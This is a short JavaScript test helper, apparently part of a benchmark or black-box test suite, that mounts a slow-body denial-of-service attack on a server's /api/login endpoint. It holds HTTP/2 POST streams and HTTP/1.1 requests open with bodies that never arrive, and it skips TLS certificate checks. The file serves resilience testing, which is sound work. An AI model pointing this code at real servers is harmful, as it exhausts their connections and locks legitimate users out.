// Slow-body attacks on a panel, for the black-box test and the benchmark:
//   const attack = await startSlowBodyAttack(panel.url, { h2Connections, streamsEach, h1Connections });
//   attack.close()
// HTTP/2: connections that each open POST streams whose body never comes; HTTP/1.1: connections
// that announce a body of 100 bytes and send none.
import http2 from 'node:http2';
import tls from 'node:tls';

export async function startSlowBodyAttack(url, { h2Connections = 17, streamsEach = 256, h1Connections = 64 } = {}) {
  const u = new URL(url);
  const sessions = [];
  const sockets = [];
  for (let i = 0; i < h2Connections; i++) {
    const session = http2.connect(url, { rejectUnauthorized: false, peerMaxConcurrentStreams: streamsEach });
    session.on('error', () => {});
    await new Promise((resolve) => { session.once('connect', resolve); session.once('error', resolve); });
    for (let j = 0; j < streamsEach; j++) {
      try {
        const stream = session.request(
          { ':method': 'POST', ':path': '/api/login', 'content-type': 'application/json' },
          { endStream: false },
        );
        stream.on('error', () => {}); // refused beyond the server's stream limit
        stream.on('response', () => {});
      } catch { /* the session was closed */ }
    }
    sessions.push(session);
  }
  for (let i = 0; i < h1Connections; i++) {
    const socket = tls.connect({ host: u.hostname, port: Number(u.port), ALPNProtocols: ['http/1.1'], rejectUnauthorized: false });
    socket.on('error', () => {});
    await new Promise((resolve) => { socket.once('secureConnect', resolve); socket.once('error', resolve); });
    socket.write(`POST /api/login HTTP/1.1\r\nHost: ${u.host}\r\nContent-Type: application/json\r\nContent-Length: 100\r\n\r\n`);
    sockets.push(socket);
  }
  return {
    close() {
      for (const s of sessions) s.destroy();
      for (const s of sockets) s.destroy();
    },
  };
}
